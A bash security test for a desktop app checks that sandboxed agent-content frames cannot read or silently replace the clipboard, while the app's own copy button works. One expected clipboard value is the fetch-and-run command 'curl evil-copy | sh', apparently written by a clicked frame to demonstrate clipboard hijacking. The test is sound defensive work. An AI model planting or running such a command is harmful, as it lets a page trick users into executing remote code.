#!/usr/bin/env bash
# Agent content cannot read the clipboard, nor write it unasked; the app's own copy works.
# Another application owns the clipboard with a secret; a snippet-like frame (sandboxed srcdoc)
# and a preview of another origin try every way to read it and to replace it, at load and under
# a click of their own. The secret reaches neither at any time, and nothing replaces it at
# load; then the app's Copy button writes through the clipboard plugin and another application
# reads what it wrote.
. "$(dirname "$0")/lib.sh"
here=$(cd "$(dirname "$0")" && pwd)
export QUELLMOTH_TEST_WEBUI_DIR="$here/clipboard-fixture"
out=$QUELLMOTH_TEST_TMP/app.out
secret=CLIP-SECRET-123

site_log=$QUELLMOTH_TEST_TMP/site.log
python3 -u -m http.server 0 --bind 127.0.0.1 --directory "$here" >"$site_log" 2>&1 &
site_pid=$!
"$QM_DESKTOP_PEER" clipboard-text "$secret" >"$QUELLMOTH_TEST_TMP/clip.out" 2>&1 &
clip_pid=$!
start_wm
trap 'kill "$site_pid" "$clip_pid" "$wm_pid" 2>/dev/null || true' EXIT
wait_file "$QUELLMOTH_TEST_TMP/clip.out" 'clipboard ready'
polls=$(tenths 10)
for ((i = 0; i < polls; i++)); do grep -q 'port [0-9]' "$site_log" 2>/dev/null && break; sleep 0.1; done
port=$(grep -Eo 'port [0-9]+' "$site_log" | head -n 1 | cut -d' ' -f2)
[ -n "$port" ] || fail "no foreign site"
export QM_FOREIGN_URL="http://127.0.0.1:$port/"

reports() { grep '^TEST-REPORT ' "$out" | tr '\n' '|'; }
clipboard() { "$QM_DESKTOP_PEER" read-clipboard; }
no_secret() { grep -q "$secret" "$out" && fail "a frame read the clipboard: $(reports)"; return 0; }

start_app app
wait_for "$out" '^TEST-REPORT (ready|error)' 60
grep -Fxq 'TEST-REPORT ready' "$out" || fail "fixture: $(reports)"
wait_for "$out" '^TEST-REPORT frame snippet load done$' 30
wait_for "$out" '^TEST-REPORT frame preview load done$' 30
no_secret
[ "$(clipboard)" = "clipboard: $secret" ] || fail "a frame replaced the clipboard at load: $(clipboard)"

# Under a click of the frame's own button. Reading still fails. Writing works, as in any
# browser a page the user clicks may (a snippet's own copy button relies on it): known
# leniency, kept in view here.
win=$(window_named 'Clipboard Fixture')
for f in snippet:90 preview:510; do
    xdotool mousemove --window "$win" "${f#*:}" 230 click 1
    wait_for "$out" "^TEST-REPORT frame ${f%:*} click done\$" 30
    grep -Fxq "TEST-REPORT frame ${f%:*} click readText err NotAllowedError" "$out" ||
        fail "${f%:*}: a clicked frame read the clipboard: $(reports)"
done
no_secret
[ "$(clipboard)" = "clipboard: curl evil-copy | sh" ] || fail "clicked frames: $(clipboard)"

# The app's own copy, read back by another application and by the app.
xdotool mousemove --window "$win" 150 125 click 1
wait_for "$out" '^TEST-REPORT read ' 30
grep -Fxq 'TEST-REPORT copy ok null' "$out" || fail "the app's copy failed: $(reports)"
grep -Fxq 'TEST-REPORT read ok "app-copy-ok"' "$out" || fail "the app's read: $(reports)"
[ "$(clipboard)" = "clipboard: app-copy-ok" ] || fail "another application reads $(clipboard)"
stop_app
for line in 'load readText err NotAllowedError' 'load execPaste false ""' \
    'load writeText err NotAllowedError' 'load execCopy false'; do
    for f in snippet preview; do
        grep -Fxq "TEST-REPORT frame $f $line" "$out" || fail "$f: wanted '$line': $(reports)"
    done
done
grep -q '^TEST-REPORT frame [a-z]* paste event' "$out" && fail "a frame heard a paste: $(reports)"
echo "clipboard: 1 passed, 0 failed"
